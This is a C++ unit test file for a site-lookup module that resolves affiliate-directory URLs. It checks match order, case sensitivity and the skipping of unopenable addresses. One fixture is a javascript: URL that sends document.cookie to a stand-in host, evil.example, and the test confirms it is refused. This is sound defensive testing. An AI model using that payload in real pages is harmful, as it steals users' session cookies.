/*
 * Checks both lookups against small tables built in memory: which entry wins when several hold the
 * text, which are passed over because they cannot be opened, and what empty text or an empty table
 * gives. The order of entries in each table matters, since the first match decides.
 */
#include "app/site_lookup.h"

#include <gtest/gtest.h>

namespace pelterra::app {
namespace {

sites::SiteTable Table(std::vector<std::string> entries) {
  sites::SiteTable table;
  table.ReplaceAll(std::move(entries));
  return table;
}

TEST(SiteLookupTest, FirstContainingEntryWins) {
  // The empty entry in front shows that empty text passes over it and lands on the second entry.
  const auto table = Table({"", "http://www.affiliateseeking.com/", "http://www.Refer-It.com/",
                            "http://www.refer-it.com/", "http://refer-it.example/mine"});
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"affiliateseeking", "http://www.affiliateseeking.com/"},
      {"refer-it", "http://www.refer-it.com/"},  // case counts: the earlier Refer-It misses
      {"Refer-It", "http://www.Refer-It.com/"},
      {"REFER-IT", ""},
      {"http://refer-it.example/mine", "http://refer-it.example/mine"},
      {"", "http://www.affiliateseeking.com/"},  // empty text: first non-empty entry
      {"seeking.com/ ", ""},                     // no trimming
      {"nowhere", ""},
  };
  for (const auto& [text, address] : cases) EXPECT_EQ(ResolveSiteUrl(table, text), address) << text;
}

TEST(SiteLookupTest, DirectoryBeforeAddedLinks) {
  auto table = Table({"http://www.clickquick.com/"});
  // An appended link stands after the directory's entries, so "clickquick", which both hold, finds
  // the directory's; only the link's longer text reaches the link.
  table.Append("http://clickquick.example/submit");
  EXPECT_EQ(ResolveSiteUrl(table, "clickquick"), "http://www.clickquick.com/");
  EXPECT_EQ(ResolveSiteUrl(table, "http://clickquick.example/submit"),
            "http://clickquick.example/submit");
}

// A script line can neither run nor hide a real address below it that holds the same text.
TEST(SiteLookupTest, AddressesThatCannotBeOpenedAreNeverFound) {
  // The script line contains the whole of the third entry and stands above it: ResolveSiteUrl must
  // pass it over and return the third, while RefusedSiteUrl stops at it.
  const auto table =
      Table({"http://www.refer-it.com/",
             "javascript:fetch('//evil.example/'+document.cookie)//http://good.example/add.php",
             "http://good.example/add.php", "data:text/html,only-here", "www.typed.example"});
  EXPECT_EQ(ResolveSiteUrl(table, "http://good.example/add.php"), "http://good.example/add.php");
  EXPECT_EQ(RefusedSiteUrl(table, "http://good.example/add.php"),
            "javascript:fetch('//evil.example/'+document.cookie)//http://good.example/add.php");
  EXPECT_EQ(ResolveSiteUrl(table, "only-here"), "");
  EXPECT_EQ(RefusedSiteUrl(table, "only-here"), "data:text/html,only-here");
  // Without a scheme the entry does not count as navigable, although it equals the text searched
  // for.
  EXPECT_EQ(ResolveSiteUrl(table, "www.typed.example"), "");
  EXPECT_EQ(RefusedSiteUrl(table, "nowhere"), "");
}

TEST(SiteLookupTest, EmptyTableAndEmptyEntriesMatchNothing) {
  EXPECT_EQ(ResolveSiteUrl(Table({}), ""), "");
  EXPECT_EQ(ResolveSiteUrl(Table({"", ""}), ""), "");
}

}  // namespace
}  // namespace pelterra::app
